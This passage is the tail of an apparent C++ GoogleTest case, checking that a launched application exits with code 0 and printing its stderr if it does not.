   EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
 }
